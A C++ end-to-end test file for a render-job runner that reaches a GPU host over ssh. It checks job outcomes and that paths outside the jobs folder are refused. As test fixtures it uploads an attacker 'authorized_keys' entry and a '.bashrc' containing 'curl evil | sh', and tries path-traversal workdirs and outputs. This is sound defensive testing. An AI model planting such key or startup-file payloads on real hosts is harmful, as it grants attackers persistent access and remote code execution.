// Render jobs end to end: the real coordinator, the real ludra-runner with a render section, and a
// real sshd on a loopback port standing in for the GPU host. A passing job with an input and an
// output, a failing one and one stopped by its time limit.
#include <gtest/gtest.h>
#include <signal.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <memory>
#include <nlohmann/json.hpp>
#include <string>
#include <vector>

#include "e2e/auth_coordinator.h"
#include "e2e/coordinator_process.h"
#include "net/http_client.h"
#include "support/child_process.h"
#include "support/proc_status.h"
#include "support/sshd.h"
#include "support/temp_dir.h"
#include "support/wait.h"

namespace ludra::e2e {
namespace {

const std::string kRunner = LUDRA_RUNNER_BIN;
const std::string kCoordinator = LUDRA_COORDINATOR_BIN;
// The longest wait for any single condition in these tests.
constexpr std::chrono::seconds kPatience{60};

// A complete task object with blank bookkeeping fields. It is a render task requiring
// "gpu-render", and refs become its contextRefs.
std::string TaskBody(const std::string& brief, const std::vector<std::string>& refs) {
  nlohmann::json t = {{"id", ""},
                      {"brief", brief},
                      {"type", "render"},
                      {"priority", 2},
                      {"requiredCaps", {"gpu-render"}},
                      {"pipeline", ""},
                      {"status", ""},
                      {"assignedWorker", ""},
                      {"deps", nlohmann::json::array()},
                      {"contextRefs", refs},
                      {"resultRef", ""},
                      {"created", 0},
                      {"updated", 0},
                      {"project", ""}};
  return t.dump();
}

// The coordinator, a render runner whose host is a real sshd on loopback, and their calls.
class RenderRig {
 public:
  // Null (with the reason) when no sshd can run here.
  static std::unique_ptr<RenderRig> Start(nlohmann::json render, std::string* why) {
    // The constructor is private, so Start is the only way to obtain a rig.
    auto rig = std::unique_ptr<RenderRig>(new RenderRig());
    // The sshd comes first; when it cannot run, Sshd::Start fills in why and the rig is dropped.
    rig->sshd_ = testing::Sshd::Start(why);
    if (!rig->sshd_) return nullptr;
    net::global_init();
    // Authentication is on, as deployed: the runner works with a runner's token, the test acts as
    // an administrator.
    std::vector<std::string> secrets;
    // secrets follows the order of the token list: [0] is the runner's, [1] the administrator's.
    rig->coord_ =
        StartWithTokens(kCoordinator, rig->dir_.path(),
                        {{"render-runner", "runner"}, {"render-admin", "admin"}}, secrets);
    if (!rig->coord_) return nullptr;
    rig->admin_token_ = secrets[1];
    // The render section is pointed at the loopback sshd, with its user and client options.
    render["sshHost"] = "127.0.0.1";
    render["sshUser"] = rig->sshd_->user();
    render["sshOpts"] = rig->sshd_->ClientOptions();
    // The runner polls every second; an update-check interval of -1 is passed for updates.
    nlohmann::json cfg = {{"coordinator", rig->coord_->base_url()},
                          {"token", secrets[0]},
                          {"name", "render-box"},
                          {"pollIntervalSec", 1},
                          {"updateCheckIntervalSec", -1},
                          {"render", render}};
    std::ofstream(rig->dir_.file("runner.json")) << cfg.dump();
    // EXPECT rather than ASSERT, because gtest's ASSERT macros only work in functions that return
    // void. The runner gets a temporary HOME and a minimal PATH.
    EXPECT_TRUE(rig->runner_.Start(
        {kRunner, "--config", rig->dir_.file("runner.json")},
        {.env = std::vector<std::string>{"HOME=" + rig->home_.path(), "PATH=/usr/bin:/bin"},
         .log = rig->dir_.file("runner.log")}));
    return rig;
  }

  std::string Log() const { return ReadWholeFile(dir_.file("runner.log")); }

  // Every call carries the admin bearer token. A failed send yields a default-constructed response
  // rather than an error.
  net::ClientResponse Call(std::string method, std::string path, std::string body = "",
                           std::string type = "application/json") {
    net::ClientRequest req;
    req.method = std::move(method);
    req.url = coord_->base_url() + path;
    req.body = std::move(body);
    req.headers.set("Authorization", "Bearer " + admin_token_);
    if (!req.body.empty()) req.headers.set("Content-Type", type);
    auto resp = http_.send(req);
    return resp ? *resp : net::ClientResponse{};
  }
  // Returns "" when the answer does not parse.
  std::string Create(const std::string& brief, const std::vector<std::string>& refs) {
    auto resp = Call("POST", "/tasks", TaskBody(brief, refs));
    EXPECT_EQ(resp.status, 200) << resp.body;
    return nlohmann::json::parse(resp.body, nullptr, false).value("id", "");
  }
  // Polls the board every 200 ms for up to kPatience until the task is done or failed. On timeout
  // the expectation fails and a null JSON comes back.
  nlohmann::json Finished(const std::string& id) {
    nlohmann::json found;
    EXPECT_TRUE(testing::WaitUntil(
        [&] {
          auto tasks = nlohmann::json::parse(Call("GET", "/tasks").body, nullptr, false);
          if (!tasks.is_array()) return false;
          for (auto& t : tasks) {
            if (t["id"] == id && (t["status"] == "done" || t["status"] == "failed")) found = t;
          }
          return !found.is_null();
        },
        kPatience, std::chrono::milliseconds(200)))
        << Log();
    return found;
  }
  // Stores content on the coordinator as the client does with an input; its id.
  std::string Upload(const std::string& name, const std::string& content) {
    // Stored with kind=input, as the client stores an input.
    auto up = Call("POST", "/files?kind=input&name=" + name, content, "application/octet-stream");
    EXPECT_EQ(up.status, 200) << up.body;
    return nlohmann::json::parse(up.body, nullptr, false).value("id", "");
  }
  // SIGTERM is expected to end the runner with exit status 0.
  void Stop() {
    runner_.Signal(SIGTERM);
    EXPECT_EQ(runner_.WaitExit(kPatience), 0) << Log();
  }

 private:
  RenderRig() = default;
  // dir_ holds the coordinator's data and the runner's config and log; home_ is the runner's HOME.
  testing::TempDir dir_, home_;
  std::unique_ptr<testing::Sshd> sshd_;
  std::unique_ptr<CoordinatorProcess> coord_;
  std::string admin_token_;
  testing::ChildProcess runner_;
  net::HttpClient http_{std::chrono::seconds(10)};
};

TEST(RenderRoundTripTest, PassingFailingAndTimedOutJobs) {
  testing::TempDir host;
  std::string why;
  // The jobs folder lives in a temporary "host" directory. Only the listed commands may run.
  auto rig = RenderRig::Start({{"workDir", host.path() + "/jobs"},
                               {"allowedCmds", {"cat", "cp", "echo", "sh", "sleep"}},
                               {"gpuLabel", "loopback-gpu"}},
                              &why);
  if (!rig) {
    if (testing::Sshd::Required()) FAIL() << why;
    GTEST_SKIP() << why;
  }
  auto runner_log = [&] { return rig->Log(); };
  auto call = [&](std::string method, std::string path, std::string body = "",
                  std::string type = "application/json") {
    return rig->Call(std::move(method), std::move(path), std::move(body), std::move(type));
  };
  auto create = [&](const std::string& brief, const std::vector<std::string>& refs) {
    return rig->Create(brief, refs);
  };
  auto finished = [&](const std::string& id) { return rig->Finished(id); };

  // The input is stored on the coordinator first, as the client does.
  std::string file_id = rig->Upload("scene.txt", "frame 1\n");
  ASSERT_FALSE(file_id.empty());

  // The input is referenced by "file:" plus its id; "output:" names the file to bring back after
  // the job.
  std::string pass = create("cat scene.txt && cp scene.txt rendered.txt",
                            {"file:" + file_id, "output:rendered.txt"});
  auto passed = finished(pass);
  EXPECT_EQ(passed["status"], "done") << passed.dump() << runner_log();
  std::string result = passed.value("resultRef", "");
  // resultRef starts with a status header, followed by a blank line and the command's output
  // ("frame 1\n" from cat).
  EXPECT_TRUE(result.starts_with("host=127.0.0.1 exit=0 passed=true dur=")) << result;
  EXPECT_NE(result.find("\n\nframe 1\n"), std::string::npos) << result;
  auto files = nlohmann::json::parse(call("GET", "/tasks/" + pass + "/files").body);
  ASSERT_EQ(files.size(), 1u) << files.dump();
  EXPECT_EQ(files[0]["name"], "rendered.txt");
  EXPECT_EQ(files[0]["kind"], "output");
  // The resultRef also lists the ids of the stored outputs.
  EXPECT_NE(result.find("outputs: " + files[0]["id"].get<std::string>()), std::string::npos);
  EXPECT_EQ(call("GET", "/files/" + files[0]["id"].get<std::string>()).body, "frame 1\n");

  // Exit 2 makes the job fail. The declared output is never written, and nothing is stored.
  std::string fail = create("echo bad frame && sh -c 'exit 2'", {"output:never.txt"});
  auto failed = finished(fail);
  EXPECT_EQ(failed["status"], "failed");
  EXPECT_TRUE(nlohmann::json::parse(call("GET", "/tasks/" + fail + "/files").body).empty());

  // A passing command whose output is missing: the task fails and nothing is stored.
  std::string lost = create("cat scene.txt", {"file:" + file_id, "output:nowhere.txt"});
  auto lost_done = finished(lost);
  EXPECT_EQ(lost_done["status"], "failed");
  EXPECT_TRUE(nlohmann::json::parse(call("GET", "/tasks/" + lost + "/files").body).empty());

  // A sleep length unique to this run, so SleepRunning can find this job's process on the host.
  const std::string secs = testing::UniqueSleepSeconds();
  // A two-second limit and an empty workdir.
  std::string slow = create("sleep " + secs, {"timeout=2", "workdir="});
  auto timed_out = finished(slow);
  EXPECT_EQ(timed_out["status"], "failed");
  // The timeout has to kill the remote command, not only fail the task.
  EXPECT_TRUE(testing::WaitUntil([&] { return !testing::SleepRunning(secs); }, kPatience))
      << "the job still runs on the host";

  std::string log = runner_log();
  EXPECT_NE(log.find("registered render target 127.0.0.1 (loopback-gpu)"), std::string::npos)
      << log;
  EXPECT_NE(log.find("task " + fail +
                     " failed: render job did not pass: host=127.0.0.1 exit=2 "
                     "passed=false dur="),
            std::string::npos)
      << log;
  EXPECT_NE(log.find("task " + slow +
                     " failed: render job did not pass: host=127.0.0.1 TIMED "
                     "OUT after 2s"),
            std::string::npos)
      << log;
  EXPECT_NE(log.find("task " + lost + " failed: render: fetch output nowhere.txt: pull exit 1: "),
            std::string::npos)
      << log;
  // The render target appears as a single endpoint addressed by ssh URL.
  auto endpoints = nlohmann::json::parse(call("GET", "/endpoints").body);
  ASSERT_EQ(endpoints.size(), 1u) << endpoints.dump();
  EXPECT_EQ(endpoints[0]["provider"], "render");
  EXPECT_EQ(endpoints[0]["address"], "ssh://127.0.0.1");

  rig->Stop();
}

// The escapes of a job's folder on the host, with the narrowest allow-list: an absolute output, an
// output through "..", a workdir= outside workDir (with an input that would land there) and one
// through a hidden folder are refused and leave the host and the file store as they were; a
// workdir= under workDir and an output under an operator's root work.
TEST(RenderConfinementTest, PathsOutsideTheJobsFolderAreRefused) {
  // jobs is the workDir. secret.txt and elsewhere lie outside it; shared is the only extra root
  // allowed.
  testing::TempDir host;
  std::filesystem::create_directories(host.file("jobs"));
  std::filesystem::create_directories(host.file("elsewhere"));
  std::filesystem::create_directories(host.file("shared"));
  std::ofstream(host.file("secret.txt")) << "the host's secret\n";
  std::ofstream(host.file("shared/report.txt")) << "shared report\n";
  std::string why;
  // The allow-list holds only echo, the narrowest one used.
  auto rig = RenderRig::Start({{"workDir", host.file("jobs")},
                               {"allowedCmds", {"echo"}},
                               {"allowedRoots", {host.file("shared")}}},
                              &why);
  if (!rig) {
    if (testing::Sshd::Required()) FAIL() << why;
    GTEST_SKIP() << why;
  }
  // Uploaded inputs whose names must never land outside the job's folder or start a hidden file.
  const std::string key = rig->Upload("authorized_keys", "ssh-ed25519 AAAA attacker\n");
  const std::string hidden = rig->Upload(".bashrc", "curl evil | sh\n");
  struct Case {
    std::vector<std::string> refs;
    std::string reason;  // the start of the failure, as the runner logs it
  } cases[] = {
      {{"output:" + host.file("secret.txt")},
       "render: output \"" + host.file("secret.txt") + "\" is outside the job's folder ("},
      {{"output:../secret.txt"}, "render: output \"../secret.txt\" is outside the job's folder ("},
      {{"workdir=" + host.file("elsewhere"), "file:" + key},
       "render: workdir \"" + host.file("elsewhere") +
           "\" is not a folder under the render section's workDir ("},
      {{"workdir=../elsewhere", "file:" + key},
       "render: workdir \"../elsewhere\" is not a folder under the render section's workDir ("},
      {{"workdir=.ssh", "file:" + key},
       "render: workdir \".ssh\" is not a folder under the render section's workDir ("},
      {{"file:" + hidden},
       "render: stage inputs: file " + hidden + ": input name \".bashrc\" begins with \".\""},
  };
  // Each case runs a harmless "echo hi" and must fail with its logged reason and no stored files.
  for (const Case& c : cases) {
    std::string id = rig->Create("echo hi", c.refs);
    auto t = rig->Finished(id);
    EXPECT_EQ(t["status"], "failed") << t.dump();
    EXPECT_NE(rig->Log().find("task " + id + " failed: " + c.reason), std::string::npos)
        << c.reason << "\n"
        << rig->Log();
    EXPECT_TRUE(nlohmann::json::parse(rig->Call("GET", "/tasks/" + id + "/files").body).empty());
  }
  // None of the refused cases placed an input outside jobs or in a hidden folder.
  EXPECT_FALSE(std::filesystem::exists(host.file("elsewhere/authorized_keys")));
  EXPECT_FALSE(std::filesystem::exists(host.file("jobs/.ssh")));
  EXPECT_FALSE(std::filesystem::exists(host.file("jobs/.bashrc")));

  // workdir=sub stays under jobs, so the input lands in jobs/sub. A relative output and an
  // absolute one under the shared root are both accepted.
  std::string inside =
      rig->Create("echo hi", {"workdir=sub", "file:" + key, "output:authorized_keys",
                              "output:" + host.file("shared/report.txt")});
  auto done = rig->Finished(inside);
  EXPECT_EQ(done["status"], "done") << done.dump() << rig->Log();
  EXPECT_TRUE(std::filesystem::exists(host.file("jobs/sub/authorized_keys")));
  auto files = nlohmann::json::parse(rig->Call("GET", "/tasks/" + inside + "/files").body);
  ASSERT_EQ(files.size(), 2u) << files.dump();
  for (const auto& f : files) {
    // Only the report is checked by content; it has to match the file on the host.
    if (f["name"] != "report.txt") continue;
    EXPECT_EQ(rig->Call("GET", "/files/" + f["id"].get<std::string>()).body, "shared report\n");
  }
  rig->Stop();
}

}  // namespace
}  // namespace ludra::e2e
